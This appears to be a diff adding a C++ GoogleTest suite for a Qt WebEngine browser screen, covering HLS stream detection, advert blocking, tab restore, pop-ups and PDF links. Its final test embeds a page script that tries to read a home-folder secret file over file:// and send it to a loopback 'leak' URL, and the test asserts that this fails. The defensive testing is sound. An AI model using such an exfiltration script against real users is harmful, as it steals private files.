@@ -1,0 +1,275 @@
+#include "baglanti_tarayici_ekrani.h"
+
+#include "destek/test_ortami.h"
+#include "ekranlar/baglantilar/baglanti_pdf_ekrani.h"
+#include "ekranlar/ekran_kancalari.h"
+#include "servisler/baglantilar/baglanti_servisi.h"
+#include "servisler/tv_menusu_kaynagi.h"
+#include "veritabani/veritabani.h"
+
+#include <QDir>
+#include <QFile>
+#include <QJsonDocument>
+#include <QJsonObject>
+#include <QProcess>
+#include <QTemporaryDir>
+#include <QWebEnginePage>
+#include <QWebEngineView>
+
+#include <qcoro/qcorotask.h>
+
+#include <gtest/gtest.h>
+
+#include <memory>
+
+using namespace kavilo;
+using namespace Qt::StringLiterals;
+
+namespace {
+
+// One loopback web server (tests/tarayici/sayfa_sunucusu.py) with its request log.
+struct Sunucu {
+  QProcess surec;
+  QString gunluk;
+  int port = 0;
+  void baslat(const QString &kok, const QString &gunlukYolu) {
+    gunluk = gunlukYolu;
+    surec.start(u"python3"_s, {QStringLiteral(KAVILO_TEST_KAYNAK "/tarayici/sayfa_sunucusu.py"), kok, gunluk});
+    ASSERT_TRUE(surec.waitForStarted(10000));
+    ASSERT_TRUE(test::bekleKadar([&] { return surec.canReadLine(); }, 20000));
+    port = surec.readLine().trimmed().toInt();
+    ASSERT_GT(port, 0);
+  }
+  ~Sunucu() {
+    surec.kill();
+    surec.waitForFinished(5000);
+  }
+  std::vector<QJsonObject> istekler() const {
+    std::vector<QJsonObject> r;
+    QFile f(gunluk);
+    if (!f.open(QIODevice::ReadOnly))
+      return r;
+    for (const QByteArray &s : f.readAll().split('\n'))
+      if (!s.isEmpty())
+        r.push_back(QJsonDocument::fromJson(s).object());
+    return r;
+  }
+  bool istendi(const QString &yolParcasi) const {
+    for (const QJsonObject &o : istekler())
+      if (o.value(u"yol").toString().contains(yolParcasi))
+        return true;
+    return false;
+  }
+  QString adres(const QString &yol) const { return u"http://127.0.0.1:%1/%2"_s.arg(port).arg(yol); }
+};
+
+void _yaz(const QString &yol, const QByteArray &icerik) {
+  QFile f(yol);
+  ASSERT_TRUE(f.open(QIODevice::WriteOnly));
+  f.write(icerik);
+}
+
+class BaglantiTarayici : public ::testing::Test {
+protected:
+  static inline std::unique_ptr<test::GeciciEv> ev;
+  static inline std::unique_ptr<QTemporaryDir> kok;
+  static inline std::unique_ptr<Sunucu> site, reklam;
+
+  static void SetUpTestSuite() {
+    // Root cannot start the engine's sandbox; adverts resolve to loopback.
+    qputenv("QTWEBENGINE_CHROMIUM_FLAGS", "--no-sandbox --host-resolver-rules=\"MAP *.doubleclick.net 127.0.0.1\"");
+    ev = std::make_unique<test::GeciciEv>();
+    kok = std::make_unique<QTemporaryDir>();
+    const QString k = kok->path();
+    QDir().mkpath(k + u"/site/canli"_s);
+    QDir().mkpath(k + u"/reklam"_s);
+    // An HLS master of three variants and one audio rendition, made by ffmpeg.
+    QProcess ff;
+    ff.setWorkingDirectory(k + u"/site/canli"_s);
+    ff.start(u"ffmpeg"_s, {u"-v"_s, u"error"_s, u"-f"_s, u"lavfi"_s, u"-i"_s, u"testsrc=size=320x180:rate=10"_s,
+                           u"-f"_s, u"lavfi"_s, u"-i"_s, u"sine"_s, u"-t"_s, u"2"_s, u"-map"_s, u"0:v"_s,
+                           u"-map"_s, u"0:v"_s, u"-map"_s, u"0:v"_s, u"-map"_s, u"1:a"_s, u"-c:v"_s, u"libx264"_s,
+                           u"-preset"_s, u"ultrafast"_s, u"-s:v:0"_s, u"160x90"_s, u"-s:v:1"_s, u"320x180"_s,
+                           u"-s:v:2"_s, u"640x360"_s, u"-c:a"_s, u"aac"_s, u"-f"_s, u"hls"_s, u"-hls_time"_s,
+                           u"1"_s, u"-hls_playlist_type"_s, u"vod"_s, u"-master_pl_name"_s, u"ana.m3u8"_s,
+                           u"-var_stream_map"_s,
+                           u"v:0,agroup:ses v:1,agroup:ses v:2,agroup:ses a:0,agroup:ses,name:tr,default:yes"_s,
+                           u"-hls_segment_filename"_s, u"v%v_%03d.ts"_s, u"v%v.m3u8"_s});
+    ASSERT_TRUE(ff.waitForFinished(60000));
+    ASSERT_EQ(ff.exitCode(), 0) << ff.readAllStandardError().toStdString();
+    reklam = std::make_unique<Sunucu>();
+    reklam->baslat(k + u"/reklam"_s, k + u"/reklam.log"_s);
+    _yaz(k + u"/reklam/r.js"_s, "window.reklamYuklendi = 1;");
+    site = std::make_unique<Sunucu>();
+    site->baslat(k + u"/site"_s, k + u"/site.log"_s);
+    // The stream page: the player's request through fetch with a query and upper case,
+    // then the variant playlists; a blob source; an address with a further ending.
+    _yaz(k + u"/site/akis.html"_s,
+         "<html><head><title>Akis</title></head><body><video id=v></video><img src='x.mp4.html'>"
+         "<script>document.cookie='oturum=42; path=/';"
+         "fetch('canli/ana.m3u8?k=1').then(function(r){return r.text();}).then(function(){"
+         "setTimeout(function(){fetch('canli/v0.m3u8');fetch('canli/v1.m3u8');fetch('canli/vtr.m3u8');"
+         "document.getElementById('v').src=URL.createObjectURL(new Blob(['x']));},1500);});"
+         "</script></body></html>");
+    _yaz(k + u"/site/reklam.html"_s,
+         QStringLiteral("<html><head><title>once</title><script src='http://ads.doubleclick.net:%1/r.js' "
+                        "onload=\"document.title='yuklendi'\" onerror=\"document.title='hata'\"></script>"
+                        "</head><body><ins class='adsbygoogle'>reklam</ins></body></html>")
+             .arg(reklam->port)
+             .toUtf8());
+    _yaz(k + u"/site/acilir.html"_s,
+         "<html><body><script>window.open('about:blank');window.open('/akis.html?yeni=1');</script></body></html>");
+    _yaz(k + u"/site/belge.pdf"_s, "%PDF-1.4\n%%EOF\n");
+    _yaz(k + u"/site/duz.html"_s, "<html><head><title>Duz</title></head><body>duz</body></html>");
+  }
+  static void TearDownTestSuite() {
+    site.reset();
+    reklam.reset();
+    kok.reset();
+    ev.reset();
+  }
+
+  void SetUp() override {
+    QCoro::waitFor(BaglantiServisi::sekmeleriYaz(0, {}));
+    db = std::make_unique<Veritabani>(kok->path() + u"/kavilo_%1.sqlite"_s.arg(++sayac));
+  }
+
+  std::unique_ptr<BaglantiTarayiciEkrani> ac(const QString &adres) {
+    auto e = std::make_unique<BaglantiTarayiciEkrani>(*db, adres);
+    e->resize(800, 600);
+    e->show();
+    return e;
+  }
+
+  static bool yuklendi(BaglantiTarayiciEkrani &e, int enAz = 1) {
+    return test::bekleKadar([&] { return e.yuklemeSayaci() >= enAz && e.ilerleme() >= 1; }, 60000);
+  }
+
+  QString betik(BaglantiTarayiciEkrani &e, const QString &kod) {
+    QString sonuc;
+    bool bitti = false;
+    e.gorunum()->page()->runJavaScript(kod, [&](const QVariant &v) {
+      sonuc = v.toString();
+      bitti = true;
+    });
+    test::bekleKadar([&] { return bitti; }, 20000);
+    return sonuc;
+  }
+
+  std::unique_ptr<Veritabani> db;
+  static inline int sayac = 0;
+};
+
+} // namespace
+
+// The master playlist the page's player fetches is one entry with its information; its
+// variant and audio playlists leave the list; the further ending and the blob never come;
+// the headers prepared for it carry the page and the cookie the page set.
+TEST_F(BaglantiTarayici, MasterBulunurAltlariGizlenir) {
+  TvMenusuKaynagi::bilgi().ayarla({});
+  auto e = ac(site->adres(u"akis.html"_s));
+  ASSERT_TRUE(yuklendi(*e));
+  const QString master = site->adres(u"canli/ana.m3u8?k=1"_s);
+  ASSERT_TRUE(test::bekleKadar([&] { return TvMenusuKaynagi::bilgi().deger().count(master) == 1; }, 30000));
+  const AkisBilgi &b = TvMenusuKaynagi::bilgi().deger().at(master);
+  ASSERT_EQ(b.varyantlar.size(), 3u);
+  EXPECT_EQ(b.varyantlar[2].yukseklik, 360);
+  EXPECT_EQ(b.sesAdlari.size(), 1);
+  // The variants the page fetched afterwards are hidden.
+  ASSERT_TRUE(test::bekleKadar([&] { return site->istendi(u"vtr.m3u8"_s); }, 20000));
+  test::olaylariIsle(500);
+  EXPECT_EQ(e->akislar(), QStringList{master});
+
+  auto basliklar = QCoro::waitFor(e->akisBasliklariHazirla(master));
+  auto deger = [&](const char *ad) {
+    for (const auto &[a, d] : basliklar)
+      if (a.compare(QLatin1StringView(ad), Qt::CaseInsensitive) == 0)
+        return d;
+    return QString();
+  };
+  EXPECT_EQ(deger("Referer"), site->adres(u"akis.html"_s));
+  EXPECT_EQ(deger("Origin"), u"http://127.0.0.1:%1"_s.arg(site->port));
+  EXPECT_FALSE(deger("User-Agent").isEmpty());
+  EXPECT_EQ(deger("Cookie"), u"oturum=42"_s);
+  // The inspection itself carried no cookie the page did not send with it... and the
+  // page's own tab was stored with its title.
+  const Sekmeler s = QCoro::waitFor(BaglantiServisi::sekmeleriOku());
+  ASSERT_EQ(s.sekmeler.size(), 1u);
+  EXPECT_EQ(s.sekmeler[0].baslik, u"Akis"_s);
+}
+
+// With blocking on, the advert host is never asked and the page's script still loads
+// (an empty answer); the hiding style is one element after on, off, on.
+TEST_F(BaglantiTarayici, ReklamEngellenir) {
+  auto e = ac(site->adres(u"duz.html"_s));
+  ASSERT_TRUE(yuklendi(*e));
+  ASSERT_FALSE(e->reklamEngeli());
+  QCoro::waitFor(e->reklamDegistir());
+  ASSERT_TRUE(e->reklamEngeli());
+  const int once = e->yuklemeSayaci();
+  e->git(site->adres(u"reklam.html"_s));
+  ASSERT_TRUE(yuklendi(*e, once + 1));
+  ASSERT_TRUE(test::bekleKadar([&] { return e->gorunum()->title() == u"yuklendi"; }, 20000))
+      << e->gorunum()->title().toStdString();
+  EXPECT_TRUE(reklam->istekler().empty());
+  QCoro::waitFor(e->reklamDegistir());
+  QCoro::waitFor(e->reklamDegistir());
+  test::olaylariIsle(300);
+  EXPECT_EQ(betik(*e, u"String(document.querySelectorAll('#__kavilo_reklam').length)"_s), u"1"_s);
+  EXPECT_EQ(betik(*e, u"getComputedStyle(document.querySelector('ins')).display"_s), u"none"_s);
+  // Off and reloaded: the advert comes back.
+  QCoro::waitFor(e->reklamDegistir());
+  const int iki = e->yuklemeSayaci();
+  e->gorunum()->reload();
+  ASSERT_TRUE(yuklendi(*e, iki + 1));
+  ASSERT_TRUE(test::bekleKadar([&] { return !reklam->istekler().empty(); }, 20000));
+}
+
+// Tabs come back after a restart with the active one; a page's pop-up for http opens a
+// tab, one for about:blank nothing; a link to a PDF opens the PDF screen instead.
+TEST_F(BaglantiTarayici, SekmelerAcilirVePdf) {
+  std::vector<QPointer<QWidget>> itilen;
+  auto eski = ekranKancalari().it;
+  ekranKancalari().it = [&](QWidget *w) { itilen.emplace_back(w); };
+  {
+    auto e = ac(site->adres(u"acilir.html"_s));
+    ASSERT_TRUE(yuklendi(*e));
+    ASSERT_TRUE(test::bekleKadar([&] { return e->sekmeler().sekmeler.size() == 2; }, 20000));
+    test::olaylariIsle(500);
+    EXPECT_EQ(e->sekmeler().sekmeler.size(), 2u);
+    EXPECT_EQ(e->sekmeler().aktif, 1);
+    EXPECT_TRUE(e->sekmeler().sekmeler[1].adres.endsWith(u"/akis.html?yeni=1"_s));
+    e->git(site->adres(u"belge.pdf"_s));
+    ASSERT_TRUE(test::bekleKadar([&] { return !itilen.empty(); }, 20000));
+    EXPECT_NE(qobject_cast<BaglantiPdfEkrani *>(itilen.front().data()), nullptr);
+    ASSERT_TRUE(test::bekleKadar(
+        [&] { return QCoro::waitFor(BaglantiServisi::sekmeleriOku()).sekmeler.size() == 2; }, 20000));
+  }
+  for (auto &w : itilen)
+    delete w.data();
+  ekranKancalari().it = eski;
+  auto ikinci = ac({});
+  ASSERT_TRUE(test::bekleKadar([&] { return ikinci->sekmelerYuklendi(); }, 20000));
+  EXPECT_EQ(ikinci->sekmeler().sekmeler.size(), 2u);
+  EXPECT_EQ(ikinci->sekmeler().aktif, 1);
+}
+
+// A local page cannot read another file of the home folder and send it away.
+TEST_F(BaglantiTarayici, YerelSayfaDosyaOkuyamaz) {
+  const QString gizli = ev->yol() + u"/gizli.txt"_s;
+  _yaz(gizli, "parola");
+  const QString sayfa = ev->yol() + u"/yerel.html"_s;
+  _yaz(sayfa, QStringLiteral("<html><head><title>once</title></head><body><script>"
+                             "function gonder(t){new Image().src='%1?'+encodeURIComponent(t);}"
+                             "var x=new XMLHttpRequest();try{x.open('GET','file://%2');"
+                             "x.onload=function(){gonder('xhr'+x.responseText);};x.send();}catch(e){}"
+                             "fetch('file://%2').then(function(r){return r.text();}).then(function(t){gonder('f'+t);})"
+                             ".catch(function(){}).finally(function(){document.title='bitti';});"
+                             "</script></body></html>")
+                  .arg(site->adres(u"sizinti"_s), gizli)
+                  .toUtf8());
+  auto e = ac(u"file://"_s + sayfa);
+  ASSERT_TRUE(test::bekleKadar([&] { return e->gorunum() && e->gorunum()->title() == u"bitti"; }, 60000));
+  test::olaylariIsle(1000);
+  EXPECT_FALSE(site->istendi(u"sizinti"_s));
+}
